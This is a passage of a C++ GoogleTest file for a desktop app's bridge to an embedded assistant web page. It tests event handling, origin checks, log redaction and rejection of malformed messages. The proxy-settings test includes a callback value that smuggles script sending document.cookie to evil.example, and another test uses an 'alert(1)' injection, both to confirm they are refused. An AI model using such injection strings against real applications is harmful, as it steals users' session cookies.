#include "ui/assistant_bridge.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <atomic>
#include <functional>
#include <string>
#include <utility>
#include <vector>

#include "core/config.h"
#include "core/service_urls.h"
#include "core/time_point.h"
#include "platform/driver.h"
#include "support/eventually.h"
#include "support/sandbox.h"
#include "ui/account.h"
#include "ui/assistant_page_address.h"
#include "ui/detail/command_fixture.h"

namespace {

using nlohmann::json;
using qv_fake::operation;
using qv_fake::reply;
using testing::ElementsAre;
using testing::IsEmpty;

const std::string dispatcher = "[Quorvel::UI::Assistant::on_respond_to_webview_events]";
const std::string json_exception = dispatcher + " Caught nlohmann::json::exception: ";

class AssistantBridge : public qv_test::command_test {
 protected:
  AssistantBridge() : page(qv::assistant_page_url()) {}
  // A reply the fake holds is let go before the bridge waits for its task.
  ~AssistantBridge() override { released = true; }

  // A message of the cached page, as the web view hands it over.
  void post(const json& message) { bridge.on_web_message_received(message.dump(), page); }
  void post_text(const std::string& text, const std::string& source) { bridge.on_web_message_received(text, source); }
  // Every page task and FocusManager task has finished.
  void settle() {
    ASSERT_TRUE(qv_test::eventually([&] { return bridge.page_tasks_idle(); }));
    focus().waitForTasks();
  }
  // The interface's operations called since the last look, but scripts
  // (drain_events takes those): "name(argument,...)".
  std::vector<std::string> operations() {
    std::vector<std::string> found;
    for (const auto& c : shell.calls()) {
      if (c.name == "send_javascript_to_assistant_webview") continue;
      std::string text = c.name;
      for (std::size_t i = 0; i < c.arguments.size(); ++i) text += (i == 0 ? "(" : ",") + c.arguments[i];
      if (!c.arguments.empty()) text += ")";
      found.push_back(text);
    }
    return found;
  }
  // Whether a line from `since` on contains `text`.
  static bool logged_since(const std::string& text, std::size_t since) {
    const std::vector<std::string> lines = qv_test::log_lines();
    for (std::size_t i = since; i < lines.size(); ++i)
      if (lines[i].find(text) != std::string::npos) return true;
    return false;
  }
  void forget_alerts() {
    std::lock_guard lock(shell.alert_mutex);
    shell.alerts.clear();
  }

  const std::string page;
  std::atomic<bool> released{false};
  std::vector<std::pair<int, int>> resize_acks;
  Quorvel::UI::Assistant bridge{shell, [this](int width, int height) { resize_acks.emplace_back(width, height); }};
};

TEST_F(AssistantBridge, EachEventOfThePageDoesWhatItsRowSays) {
  struct row {
    const char* name;
    json message;
    std::vector<std::string> operations;
    std::vector<std::string> scripts;
    std::function<void()> check = [] {};
  };
  const std::string not_boolean = "' was not present as a boolean; ignored";
  const std::vector<row> rows = {
      {"open_settings does nothing", {{"event", "open_settings"}}, {}, {}},
      {"detach_window does nothing", {{"event", "detach_window"}}, {}, {}},
      {"open_help", {{"event", "open_help"}}, {"open_help_info"}, {}},
      {"unpause",
       {{"event", "unpause"}},
       {"play_sound(Unpause.wav)"},
       {},
       [&] {
         EXPECT_EQ(cfg.paused_until.get(), time_at(noon_s - 1));
         EXPECT_EQ(saved()->paused_until.get(), time_at(noon_s - 1));
       }},
      {"start_schedule_override inside the schedule",
       {{"event", "start_schedule_override"}},
       {},
       {},
       [&] {
         EXPECT_TRUE(qv_test::logged(LOG_ERRORS,
                                     "[ui:on_start_logging_schedule_override] Not in scheduled downtime, ignoring."));
       }},
      {"end_schedule_override",
       {{"event", "end_schedule_override"}},
       {},
       {},
       [&] {
         EXPECT_EQ(cfg.logging_schedule_override_until.get(), time_at(noon_s - 1));
         EXPECT_EQ(saved()->logging_schedule_override_until.get(), time_at(noon_s - 1));
         EXPECT_TRUE(
             qv_test::logged(LOG_ERRORS, "[ui:on_end_logging_schedule_override] Returning to the logging schedule."));
       }},
      {"login_clicked", {{"event", "login_clicked"}}, {"ux_open_url(" + activation_page_url() + ")"}, {}},
      {"quit", {{"event", "quit"}}, {"quit"}, {}},
      {"feed_read", {{"event", "feed_read"}}, {}, {}, [&] { EXPECT_FALSE(cfg.web_notifications_unread.get()); }},
      {"open_url",
       {{"event", "open_url"}, {"url", "https://example.com/a b"}},
       {"ux_open_url(https://example.com/a b)"},
       {}},
      {"open_url without a text url",
       {{"event", "open_url"}, {"url", 5}},
       {},
       {},
       [&] { EXPECT_TRUE(qv_test::log_contains(json_exception + "[json.exception.type_error.302]")); }},
      {"close_assistant_window", {{"event", "close_assistant_window"}}, {"hide_assistant_window"}, {}},
      {"sounds_toggle",
       {{"event", "sounds_toggle"}, {"enabled", false}},
       {"install_key_injection_script"},
       {},
       [&] { EXPECT_FALSE(saved()->ui_sounds_on.get()); }},
      {"sounds_toggle given a text",
       {{"event", "sounds_toggle"}, {"enabled", "false"}},
       {},
       {},
       [&] {
         EXPECT_TRUE(cfg.ui_sounds_on.get());
         EXPECT_TRUE(qv_test::logged(LOG_SERVICE_ERRORS, dispatcher + ".sounds_toggle 'enabled" + not_boolean));
       }},
      {"focus_end_notify_toggle",
       {{"event", "focus_end_notify_toggle"}, {"enabled", true}},
       {},
       {"QVX.client.setFocusEndNotify(true);"},
       [&] { EXPECT_TRUE(saved()->focus_end_notify.get()); }},
      {"focus_end_notify_toggle given a number",
       {{"event", "focus_end_notify_toggle"}, {"enabled", 1}},
       {},
       {},
       [&] { EXPECT_FALSE(cfg.focus_end_notify.get()); }},
      {"strict_focus_toggle",
       {{"event", "strict_focus_toggle"}, {"enabled", true}},
       {},
       {"if (QVX.client.setStrictFocus) { QVX.client.setStrictFocus(true); }"},
       [&] {
         EXPECT_TRUE(saved()->strict_focus.get());
         EXPECT_TRUE(pull_woken());
       }},
      {"strict_focus_toggle given a text",
       {{"event", "strict_focus_toggle"}, {"enabled", "true"}},
       {},
       {},
       [&] { EXPECT_FALSE(cfg.strict_focus.get()); }},
      {"set_always_on_top \"true\"",
       {{"event", "set_always_on_top"}, {"checked", "true"}},
       {"set_assistant_always_on_top(true)"},
       {},
       [&] { EXPECT_TRUE(saved()->assistant_always_on_top.get()); }},
      {"set_always_on_top another text",
       {{"event", "set_always_on_top"}, {"checked", "yes"}},
       {"set_assistant_always_on_top(false)"},
       {},
       [&] { EXPECT_FALSE(saved()->assistant_always_on_top.get()); }},
      {"set_always_on_top given a boolean does nothing",
       {{"event", "set_always_on_top"}, {"checked", true}},
       {},
       {},
       [&] { EXPECT_FALSE(cfg.assistant_always_on_top.get()); }},
      {"set_dark_mode true", {{"event", "set_dark_mode"}, {"enabled", true}}, {"set_assistant_dark_mode(true)"}, {}},
      {"set_dark_mode \"true\"",
       {{"event", "set_dark_mode"}, {"enabled", "true"}},
       {"set_assistant_dark_mode(true)"},
       {}},
      {"set_dark_mode \"yes\" is light",
       {{"event", "set_dark_mode"}, {"enabled", "yes"}},
       {"set_assistant_dark_mode(false)"},
       {}},
      {"set_dark_mode given a number does nothing", {{"event", "set_dark_mode"}, {"enabled", 1}}, {}, {}},
      {"wrapper_height_changed",
       {{"event", "wrapper_height_changed"}, {"newHeight", 480}},
       {"set_assistant_height(480)"},
       {}},
      {"wrapper_height_changed past the int range",
       {{"event", "wrapper_height_changed"}, {"newHeight", 5'000'000'000LL}},
       {"set_assistant_height(2147483647)"},
       {}},
      {"wrapper_height_changed given a fraction or a text",
       {{"event", "wrapper_height_changed"}, {"newHeight", 480.5}},
       {},
       {}},
      {"wrapper_width_changed",
       {{"event", "wrapper_width_changed"}, {"newWidth", 320}},
       {"set_assistant_width(320)"},
       {}},
      {"wrapper_width_changed given a text", {{"event", "wrapper_width_changed"}, {"newWidth", "320"}}, {}, {}},
  };
  for (const row& r : rows) {
    SCOPED_TRACE(r.name);
    cfg.paused_until.set(time_at(noon_s + 900));
    cfg.web_notifications_unread.set(true);
    cfg.ui_sounds_on.set(true);
    cfg.focus_end_notify.set(false);
    cfg.strict_focus.set(false);
    cfg.assistant_always_on_top.set(false);
    cfg.save();
    drain_events();
    const std::size_t mark = qv_test::log_lines().size();
    post(r.message);
    settle();
    EXPECT_THAT(operations(), testing::ElementsAreArray(r.operations));
    EXPECT_THAT(drain_events(), testing::ElementsAreArray(r.scripts));
    EXPECT_FALSE(logged_since("event not recognized", mark));
    r.check();
  }
  EXPECT_THAT(queued_alerts(), IsEmpty());
  EXPECT_EQ(fake.request_count(operation::post_webview_ajax_request), 0u);
}

TEST_F(AssistantBridge, AssistantReadyTellsThePageTheVersionAndSettingsAndPullsTheStateOffThisThread) {
  cfg.focus_end_notify.set(true);
  shell.sent_logging_state = "sent";
  post({{"event", "assistant_ready"}});
  EXPECT_TRUE(shell.assistant_ready);
  EXPECT_EQ(shell.sent_logging_state, "");
  settle();
  const auto pulls = fake.requests(operation::get_user_global_state);
  ASSERT_EQ(pulls.size(), 1u);
  EXPECT_EQ(pulls[0].header("Authorization"), std::string("Bearer: data-key-of-the-command-tests"));
  EXPECT_THAT(drain_events(),
              ElementsAre("QVX.client.clientVersion(\"3.4.2.5\");", "QVX.client.setFocusEndNotify(true);",
                          "if (QVX.client.setStrictFocus) { QVX.client.setStrictFocus(false); }", "<type 7>"));
  EXPECT_THAT(operations(), IsEmpty());

  // check_global_state pulls alike.
  post({{"event", "check_global_state"}});
  settle();
  EXPECT_EQ(fake.request_count(operation::get_user_global_state), 2u);
}

TEST_F(AssistantBridge, PauseTakesWholeMinutesOrTheEmptyTextAndNothingElse) {
  const std::string not_present = dispatcher + ".pause 'duration' was not present as an integer or string";
  struct row {
    const char* name;
    json duration;
    qv::time_point until;  // 0: unchanged
  };
  for (const row& r : {
           row{"15", 15, time_at(noon_s + 15 * 60)},
           row{"the empty text: until tomorrow", "", time_at(noon_s + 12 * 3600)},
           row{"the text \"15\"", "15", 0},
           row{"the fraction 15.0", 15.0, 0},
           row{"no duration", nullptr, 0},
       }) {
    SCOPED_TRACE(r.name);
    cfg.paused_until.set(0);
    const std::size_t mark = qv_test::log_lines().size();
    json message = {{"event", "pause"}};
    if (!r.duration.is_null()) message["duration"] = r.duration;
    post(message);
    EXPECT_EQ(cfg.paused_until.get(), r.until);
    EXPECT_EQ(qv_test::logged(LOG_SERVICE_ERRORS, not_present, mark), r.until == 0);
  }
  EXPECT_THAT(operations(), ElementsAre("play_sound(Pause.wav)", "play_sound(Pause.wav)"));

  // During a strict session the page's pause is refused as the tray's is.
  cfg.paused_until.set(0);
  cfg.strict_focus.set(true);
  report(false, noon_s - 60, noon_s + 600, true);
  post({{"event", "pause"}, {"duration", 15}});
  EXPECT_EQ(cfg.paused_until.get(), 0);
  EXPECT_THAT(queued_alerts(), ElementsAre("Strict Focus is on. You can pause Quorvel when this Focus Session ends."));
}

TEST_F(AssistantBridge, StartVantorelCountsMinutesOrWholeMinutesOfSecondsButNeverStartsAnEmptySession) {
  struct row {
    const char* name;
    json message;
    int minutes;  // asked of the service, and the local session's length
  };
  const std::vector<row> rows = {
      {"90 seconds: one minute", {{"duration", 90}, {"duration_unit", "seconds"}}, 1},
      {"30 seconds: one minute, not none", {{"duration", 30}, {"duration_unit", "seconds"}}, 1},
      {"150 seconds: two minutes", {{"duration", 150}, {"duration_unit", "seconds"}}, 2},
      {"90 minutes", {{"duration", 90}, {"duration_unit", "minutes"}}, 90},
      {"90 without a unit", {{"duration", 90}}, 90},
      {"90 with a unit that is no text", {{"duration", 90}, {"duration_unit", 1}}, 90},
  };
  platform::driver::freeze_tick_count(77'000'000);
  for (const row& r : rows) {
    SCOPED_TRACE(r.name);
    focus().resetForTests();
    shell.page_session_request_ms = 0;
    fake.clear_records();
    json message = r.message;
    message["event"] = "start_vantorel";
    message["focus_session_block_apps_sites"] = true;
    post(message);
    const FocusManager::session_facts session = focus().getSessionFacts();
    EXPECT_EQ(session.state_type, 2);
    EXPECT_EQ(session.end_time, time_at(noon_s + r.minutes * 60));
    EXPECT_EQ(shell.page_session_request_ms.load(), 77'000'000);
    settle();
    const auto sent = fake.requests(operation::get_blocked_list);
    ASSERT_EQ(sent.size(), 1u);
    ASSERT_NE(sent[0].field("duration"), nullptr);
    EXPECT_EQ(sent[0].field("duration")->value, std::to_string(r.minutes));
    // The message's members are the session's options.
    ASSERT_NE(sent[0].field("focus_session_block_apps_sites"), nullptr);
    EXPECT_EQ(sent[0].field("focus_session_block_apps_sites")->value, "1");
  }

  // A duration that is no integer starts nothing.
  focus().resetForTests();
  for (const json& duration : {json("90"), json(90.0), json(nullptr)}) {
    post({{"event", "start_vantorel"}, {"duration", duration}});
    EXPECT_EQ(focus().getSessionFacts().state_type, 0);
  }
  EXPECT_TRUE(
      qv_test::logged(LOG_SERVICE_ERRORS, dispatcher + ".start_vantorel 'duration' was not present as an integer"));
}

TEST_F(AssistantBridge, StartVantorelOfNoLengthStopsTheSessionUnlessStrictFocusLocksIt) {
  // Locked: refused, and the page gets the running session back.
  cfg.strict_focus.set(true);
  report(false, noon_s - 60, noon_s + 600, true);
  post({{"event", "start_vantorel"}, {"duration", 0}});
  EXPECT_EQ(focus().getSessionFacts().state_type, 2);
  EXPECT_THAT(queued_alerts(), ElementsAre("Strict Focus is on. You can stop it when this Focus Session ends."));
  settle();
  EXPECT_EQ(fake.request_count(operation::get_user_global_state), 1u);
  EXPECT_EQ(fake.request_count(operation::get_blocked_list), 0u);
  EXPECT_FALSE(shell.user_ended_session);
  forget_alerts();

  // Unlocked: the session stops, and no finished notice follows.
  cfg.strict_focus.set(false);
  report(false, noon_s - 60, noon_s + 600, false);
  post({{"event", "start_vantorel"}, {"duration", -5}, {"duration_unit", "seconds"}});
  EXPECT_EQ(focus().getSessionFacts().state_type, 0);
  EXPECT_TRUE(shell.user_ended_session);
  settle();
  const auto sent = fake.requests(operation::get_blocked_list);
  ASSERT_EQ(sent.size(), 1u);
  ASSERT_NE(sent[0].field("end_focus"), nullptr);
  EXPECT_THAT(queued_alerts(), IsEmpty());
}

TEST_F(AssistantBridge, ProxySettingsAreStoredOnlyWhenEveryMemberIsATextAndTheCallbackAPlainName) {
  const json settings = {
      {"event", "set_proxy_settings"}, {"server", "proxy.corp.example"}, {"port", "3128"},
      {"username", "j.doe"},           {"password", "pr0xy-secret-77"},  {"callback_function", "QVX.proxy.saved"}};
  post(settings);
  EXPECT_EQ(cfg.proxy_server.get(), "proxy.corp.example");
  const auto stored = saved();
  EXPECT_EQ(stored->proxy_server.get(), "proxy.corp.example");
  EXPECT_EQ(stored->proxy_port.get(), "3128");
  EXPECT_EQ(stored->proxy_username.get(), "j.doe");
  EXPECT_EQ(stored->proxy_password_hash.get(), "pr0xy-secret-77");
  EXPECT_THAT(drain_events(), ElementsAre("QVX.proxy.saved(true);"));
  EXPECT_TRUE(qv_test::log_contains("[windows_ui]ASSISTANT: WebMessageReceived"));
  EXPECT_FALSE(qv_test::log_contains("proxy.corp.example"));  // the message is not logged

  // A bad member, wherever it stands, leaves the stored settings whole.
  struct row {
    const char* name;
    const char* member;
    json value;
    std::string line;
  };
  for (const row& r : {
           row{"a port given as a number", "port", 8080, json_exception + "[json.exception.type_error.302]"},
           row{"no password", "password", nullptr, json_exception + "[json.exception.out_of_range.403]"},
           row{"a callback that is script", "callback_function", "x);fetch('https://evil.example/'+document.cookie",
               dispatcher + ".set_proxy_settings 'callback_function' is not a plain function name; ignored"},
       }) {
    SCOPED_TRACE(r.name);
    json changed = settings;
    changed["server"] = "other.example";
    if (r.value.is_null())
      changed.erase(r.member);
    else
      changed[r.member] = r.value;
    const std::size_t mark = qv_test::log_lines().size();
    post(changed);
    EXPECT_EQ(cfg.proxy_server.get(), "proxy.corp.example");
    EXPECT_EQ(saved()->proxy_server.get(), "proxy.corp.example");
    EXPECT_EQ(cfg.proxy_password_hash.get(), "pr0xy-secret-77");
    EXPECT_TRUE(logged_since(r.line, mark));
    EXPECT_THAT(drain_events(), IsEmpty());
  }
}

TEST_F(AssistantBridge, APageRequestReachesTheServiceWithTheDataKeyAndItsReplyComesBackAsTheCallback) {
  fake.queue(operation::post_webview_ajax_request, reply::json(201, R"({"ok":true,"goal":{"minutes":90}})"));
  post({{"event", "ajax_post"},
        {"url", "/api/resource/goals"},
        {"callback_function", "QVX.client.cb_7"},
        {"params", R"({"minutes":90,"note":"\u00e9"})"}});
  settle();
  const auto sent = fake.requests();
  ASSERT_EQ(sent.size(), 2u);
  EXPECT_EQ(sent[0].op, operation::post_webview_ajax_request);
  EXPECT_EQ(sent[0].target, "/api/resource/goals");
  EXPECT_EQ(sent[0].body, "{\"minutes\":90,\"note\":\"\xc3\xa9\"}");
  EXPECT_EQ(sent[0].header("Authorization"), std::string("Bearer: data-key-of-the-command-tests"));
  // Then the user's state, which the request may have changed.
  EXPECT_EQ(sent[1].op, operation::get_user_global_state);
  EXPECT_THAT(drain_events(), ElementsAre(R"(QVX.client.cb_7({"goal":{"minutes":90},"ok":true});)", "<type 7>"));
  EXPECT_TRUE(qv_test::logged(
      LOG_NETWORK,
      R"([Quorvel::UI::Assistant::ajax_post] reply for QVX.client.cb_7: {"goal":{"minutes":90},"ok":true})"));

  // A long reply is logged by its size; the page still gets all of it.
  const std::string long_text(5000, 'x');
  fake.queue(operation::post_webview_ajax_request, reply::json(201, R"({"text":")" + long_text + R"("})"));
  post({{"event", "ajax_post"}, {"url", "/api/resource/notes"}, {"callback_function", "cb"}, {"params", "{}"}});
  settle();
  EXPECT_THAT(drain_events(), ElementsAre(R"(cb({"text":")" + long_text + R"("});)", "<type 7>"));
  EXPECT_TRUE(qv_test::logged(LOG_NETWORK, "[Quorvel::UI::Assistant::ajax_post] reply for cb: [5011 bytes]"));
}

TEST_F(AssistantBridge, APageRequestThatFailsOrCannotBeMadeNeverCallsThePageBack) {
  // Refused by the service: logged, no callback.
  fake.queue(operation::post_webview_ajax_request, reply::json(500, "{}"));
  post({{"event", "ajax_post"}, {"url", "/api/resource/goals"}, {"callback_function", "cb"}, {"params", "{}"}});
  settle();
  EXPECT_TRUE(qv_test::log_contains(":130:[FocusManager::refreshBlockList] Caught QVCore::Network::Exception: "));
  EXPECT_THAT(drain_events(), IsEmpty());
  EXPECT_EQ(fake.request_count(operation::get_user_global_state), 0u);
  fake.clear_records();

  // Requests that are never sent.
  struct row {
    const char* name;
    json message;
    std::string line;
  };
  const std::string deep(100'000, '[');
  for (const row& r : {
           row{"params that are not JSON",
               {{"url", "/api/resource/goals"}, {"callback_function", "cb"}, {"params", "{minutes:90}"}},
               "[Quorvel::UI::Assistant::ajax_post] 'params' is not JSON text nested at most 512 levels (12 bytes); "
               "not sent"},
           row{"params nested past the bound",
               {{"url", "/api/resource/goals"}, {"callback_function", "cb"}, {"params", deep}},
               "[Quorvel::UI::Assistant::ajax_post] 'params' is not JSON text nested at most 512 levels (100000 "
               "bytes); not sent"},
           row{"params given as an object",
               {{"url", "/api/resource/goals"}, {"callback_function", "cb"}, {"params", {{"minutes", 90}}}},
               json_exception + "[json.exception.type_error.302]"},
           row{"no url", {{"callback_function", "cb"}, {"params", "{}"}}, json_exception},
           row{"a callback that is script",
               {{"url", "/api/resource/goals"}, {"callback_function", "alert(1);cb"}, {"params", "{}"}},
               dispatcher + ".ajax_post 'callback_function' is not a plain function name; ignored"},
           row{"a path of another host",
               {{"url", "https://elsewhere.example/x"}, {"callback_function", "cb"}, {"params", "{}"}},
               "[FocusManager::refreshBlockList] Caught QVCore::Network::Exception: Param Error"},
       }) {
    SCOPED_TRACE(r.name);
    const std::size_t mark = qv_test::log_lines().size();
    json message = r.message;
    message["event"] = "ajax_post";
    post(message);
    settle();
    EXPECT_TRUE(logged_since(r.line, mark));
  }
  EXPECT_THAT(fake.requests(), IsEmpty());
  EXPECT_THAT(drain_events(), IsEmpty());
}

TEST_F(AssistantBridge, PageTasksNeverHoldTheInterfaceThreadAndTheirQueueHasABound) {
  fake.set_standing(operation::post_webview_ajax_request, reply::json(201, "{}").when([&] { return released.load(); }));
  const auto request = [](int n) {
    return json{{"event", "ajax_post"},
                {"url", "/api/resource/r" + std::to_string(n)},
                {"callback_function", "cb"},
                {"params", "{}"}};
  };
  post(request(0));
  ASSERT_TRUE(qv_test::eventually([&] { return fake.request_count(operation::post_webview_ajax_request) == 1; }));
  // While the service holds its answer, the page's other messages are carried out at once.
  post({{"event", "open_help"}});
  EXPECT_THAT(operations(), ElementsAre("open_help_info"));
  // Eight more wait; the next one is refused.
  for (int n = 1; n <= 9; ++n) post(request(n));
  EXPECT_TRUE(
      qv_test::logged(LOG_ERRORS, "[Quorvel::UI::Assistant] 8 page tasks are waiting already; dropped: ajax_post"));
  released = true;
  settle();
  fake.clear_standing(operation::post_webview_ajax_request);
  std::vector<std::string> targets;
  for (const auto& r : fake.requests(operation::post_webview_ajax_request)) targets.push_back(r.target);
  EXPECT_THAT(targets, ElementsAre("/api/resource/r0", "/api/resource/r1", "/api/resource/r2", "/api/resource/r3",
                                   "/api/resource/r4", "/api/resource/r5", "/api/resource/r6", "/api/resource/r7",
                                   "/api/resource/r8"));
}

TEST_F(AssistantBridge, UpdateCachedFileRefreshesThePageOnATaskAndSaysHowItWent) {
  post({{"event", "update_cached_file"}});
  settle();
  EXPECT_EQ(fake.request_count(operation::cache_qvx_assistant_html), 1u);
  EXPECT_TRUE(qv_test::logged(LOG_INTERFACE_NETWORK,
                              "[Assistant::on_respond_to_webview_events] successfully cached qvx webview: true"));
  EXPECT_THAT(drain_events(), ElementsAre("<type 4>"));  // the reload

  fake.queue(operation::cache_qvx_assistant_html, reply::text(503, "busy"));
  post({{"event", "update_cached_file"}});
  settle();
  EXPECT_TRUE(qv_test::logged(LOG_INTERFACE_NETWORK,
                              "[Assistant::on_respond_to_webview_events] successfully cached qvx webview: false"));
  EXPECT_THAT(drain_events(), IsEmpty());
}

TEST_F(AssistantBridge, CheckVersionIsTheTraysCheckAndInstallsNothingWhenTheClientIsCurrent) {
  const std::string current = json{{"current_client_version",
                                    {{"major", qv::own_client_version().major},
                                     {"minor", qv::own_client_version().minor},
                                     {"revision", qv::own_client_version().revision},
                                     {"build", qv::own_client_version().build}}}}
                                  .dump();
  fake.queue(operation::get_released_client_version, reply::json(200, current));
  post({{"event", "check_version"}});
  // The periodic step shows the answer once the service gave it.
  ASSERT_TRUE(qv_test::eventually([&] {
    shell.check_for_updates(false);
    return !shell.update_check_under_way();
  }));
  settle();
  EXPECT_EQ(fake.request_count(operation::get_released_client_version), 1u);
  EXPECT_EQ(fake.request_count(operation::download_file), 0u);
  EXPECT_THAT(platform::driver::created_processes(), IsEmpty());
  EXPECT_THAT(drain_events(),
              ElementsAre("if (QVX.client.updateCheckResult) { QVX.client.updateCheckResult(\"up_to_date\"); }"));
}

TEST_F(AssistantBridge, SignOutFromThePageIsRefusedUnderTheLockAsFromTheTray) {
  cfg.strict_focus.set(true);
  report(false, noon_s - 60, noon_s + 600, true);
  post({{"event", "sign_out"}});
  EXPECT_THAT(queued_alerts(), ElementsAre("Strict Focus is on. You can log out when this Focus Session ends."));
  EXPECT_THAT(operations(), IsEmpty());
  EXPECT_FALSE(cfg.account_key.get().empty());

  focus().resetForTests();
  cfg.strict_focus.set(false);
  post({{"event", "sign_out"}});
  ASSERT_TRUE(qv_test::eventually([&] {
    shell.finish_sign_out();  // the tick after the upload pass
    return !shell.sign_out_under_way();
  }));
  settle();
  EXPECT_TRUE(cfg.account_key.get().empty());
  EXPECT_TRUE(cfg.data_key.get().empty());
  const std::vector<std::string> done = operations();
  EXPECT_THAT(done, testing::Contains("hide_assistant_window"));
  EXPECT_THAT(done, testing::Contains("show_assistant_window"));
}

TEST_F(AssistantBridge, NamesOutsideTheTableAreNotRecognized) {
  for (const char* name : {"Quit", "QUIT", "quit ", "", "open-help", "resize_frame_ready2", "assistant_ready\n"}) {
    SCOPED_TRACE(name);
    const std::size_t mark = qv_test::log_lines().size();
    post({{"event", name}});
    EXPECT_TRUE(qv_test::logged(LOG_ERRORS, dispatcher + " event not recognized...", mark));
  }
  settle();
  EXPECT_THAT(operations(), IsEmpty());
  EXPECT_THAT(drain_events(), IsEmpty());
  EXPECT_FALSE(shell.assistant_ready);
}

TEST_F(AssistantBridge, AMessageFromAnyOtherDocumentIsDroppedAndLogged) {
  const std::string quit = R"({"event":"quit"})";
  for (const std::string& source :
       {std::string("file:///C:/Users/Public/other.html"), std::string("https://www.example.com/qvx.html"),
        std::string("about:blank"), std::string(""), page + "/frame.html", page + "x", "x" + page,
        page.substr(0, page.size() - 1)}) {
    SCOPED_TRACE(source);
    const std::size_t mark = qv_test::log_lines().size();
    post_text(quit, source);
    EXPECT_TRUE(
        logged_since("[windows_ui]ASSISTANT: dropped a message (16 bytes) from a document that is not the "
                     "assistant page: " +
                         source,
                     mark));
    EXPECT_FALSE(logged_since("[windows_ui]ASSISTANT: " + quit, mark));
  }
  EXPECT_THAT(operations(), IsEmpty());
  // The page itself, in any of its views.
  for (const std::string& source : {page, page + "?view=settings", page + "#timer"}) post_text(quit, source);
  EXPECT_THAT(operations(), ElementsAre("quit", "quit", "quit"));
  EXPECT_TRUE(qv_test::logged(LOG_USER_INTERFACE, "[windows_ui]ASSISTANT: " + quit));
}

// The default log is the one users send to support and the service can
// have uploaded: it holds no message's text and no address past its host.
TEST_F(AssistantBridge, TheDefaultLogShowsAMessageByItsEventItsSizeAndAHostOnly) {
  const auto sized = [](const std::string& text) { return " (" + std::to_string(text.size()) + " bytes)"; };
  const std::string meeting = json{{"event", "open_url"}, {"url", "https://Meet.example.com/j/81?pwd=Pa55code"}}.dump();
  const std::string request = json{{"event", "ajax_post"},
                                   {"url", "/api/resource/notes"},
                                   {"callback_function", "QVX.cb_1"},
                                   {"params", R"({"reset_token":"r3set-t0ken"})"}}
                                  .dump();
  const std::string forged = json{{"event", "quit\n20260302T120000:2:forged line"}}.dump();
  const std::string quit = R"({"event":"quit"})";
  struct row {
    const char* name;
    std::string text;
    std::string source;
    std::string shown;  // at LOG_ERRORS
    std::vector<std::string> hidden;
  };
  const std::vector<row> rows = {
      {"an address it opens",
       meeting,
       page,
       "open_url" + sized(meeting) + ": https://meet.example.com",
       {"Pa55code", "/j/81"}},
      {"a request to the service", request, page, "ajax_post" + sized(request), {"r3set-t0ken", "notes"}},
      {"an event of its own naming", forged, page, "[unrecognized event]" + sized(forged), {"forged"}},
      {"another document",
       quit,
       "https://other.example/reset/t0k-991?x=1",
       "dropped a message" + sized(quit) + " from a document that is not the assistant page: https://other.example",
       {"t0k-991"}},
  };
  cfg.debug_log_level.set(LOG_ERRORS);
  for (const row& r : rows) {
    SCOPED_TRACE(r.name);
    const std::size_t mark = qv_test::log_lines().size();
    post_text(r.text, r.source);
    EXPECT_TRUE(qv_test::logged(LOG_ERRORS, "[windows_ui]ASSISTANT: " + r.shown, mark));
    for (const std::string& text : r.hidden) EXPECT_FALSE(logged_since(text, mark)) << text;
  }
  // Whole only where the configuration asks for it.
  cfg.debug_log_level.set(LOG_ERRORS | LOG_USER_INTERFACE);
  const std::size_t mark = qv_test::log_lines().size();
  post_text(meeting, page);
  EXPECT_TRUE(qv_test::logged(LOG_USER_INTERFACE, "[windows_ui]ASSISTANT: " + meeting, mark));
  EXPECT_FALSE(logged_since("ASSISTANT: open_url (", mark));
  settle();
}

TEST_F(AssistantBridge, HostileMessagesAreLoggedAndDroppedAndNeverEndTheProgram) {
  const auto dropped = [](const std::string& why, const std::string& text) {
    return "[windows_ui]ASSISTANT: dropped a message " + why + " (" + std::to_string(text.size()) + " bytes)";
  };
  const std::string not_json = "that is not JSON";
  const std::string too_deep = "nested deeper than 64 levels";
  struct row {
    const char* name;
    std::string text;
    std::string why;  // empty: read, and refused by the dispatcher with `line`
    std::string line = {};
  };
  const std::vector<row> rows = {
      {"not JSON", R"({"event":"quit")", not_json},
      {"not UTF-8", "{\"event\":\"qu\xff\"}", not_json},
      {"a proxy message that is not JSON", R"({"event":"set_proxy_settings","password":"pr0xy-secret-77",})", not_json},
      {"empty", "", not_json},
      {"nested far too deeply", std::string(200'000, '[') + std::string(200'000, ']'), too_deep},
      {"unclosed and deep", std::string(1'000'000, '['), too_deep},
      {"deep inside a member", R"({"event":"quit","x":)" + std::string(65, '[') + std::string(65, ']') + "}", too_deep},
      {"too long", json{{"event", "open_url"}, {"url", "https://example.com/" + std::string(4 << 20, 'a')}}.dump(),
       "longer than 4194304 bytes"},
      {"a number", "5", "", json_exception + "[json.exception.type_error.304]"},
      {"a text", R"("quit")", "", json_exception + "[json.exception.type_error.304]"},
      {"an array", R"(["quit"])", "", json_exception + "[json.exception.type_error.304]"},
      {"null", "null", "", json_exception + "[json.exception.type_error.304]"},
      {"no event", "{}", "", json_exception + "[json.exception.out_of_range.403]"},
      {"an event that is a number", R"({"event":5})", "", json_exception + "[json.exception.type_error.302]"},
      {"an event that is null", R"({"event":null})", "", json_exception + "[json.exception.type_error.302]"},
      {"an event that is a list", R"({"event":["quit"]})", "", json_exception + "[json.exception.type_error.302]"},
  };
  for (const row& r : rows) {
    SCOPED_TRACE(r.name);
    const std::size_t mark = qv_test::log_lines().size();
    bridge.on_web_message_received(r.text, page);
    EXPECT_TRUE(logged_since(r.why.empty() ? r.line : dropped(r.why, r.text), mark));
  }
  settle();
  EXPECT_THAT(operations(), IsEmpty());
  EXPECT_THAT(drain_events(), IsEmpty());
  EXPECT_FALSE(qv_test::log_contains("pr0xy-secret-77"));

  // A long message that is read is logged by its size only.
  const std::string url = "https://example.com/" + std::string(3000, 'b');
  const std::string long_but_read = json{{"event", "open_url"}, {"url", url}}.dump();
  post_text(long_but_read, page);
  EXPECT_TRUE(qv_test::logged(LOG_USER_INTERFACE,
                              "[windows_ui]ASSISTANT: [" + std::to_string(long_but_read.size()) + " bytes]"));
  EXPECT_THAT(operations(), ElementsAre("ux_open_url(" + url + ")"));
}

TEST_F(AssistantBridge, ResizeFrameReadyGoesToTheHostInWholePixelsAndNeverToTheDispatcher) {
  for (const char* text :
       {R"({"event":"resize_frame_ready","width":640,"height":480})",
        R"({"event":"resize_frame_ready","width":640.7,"height":-3.9})", R"({"event":"resize_frame_ready"})",
        R"({"event":"resize_frame_ready","width":"640","height":480})",
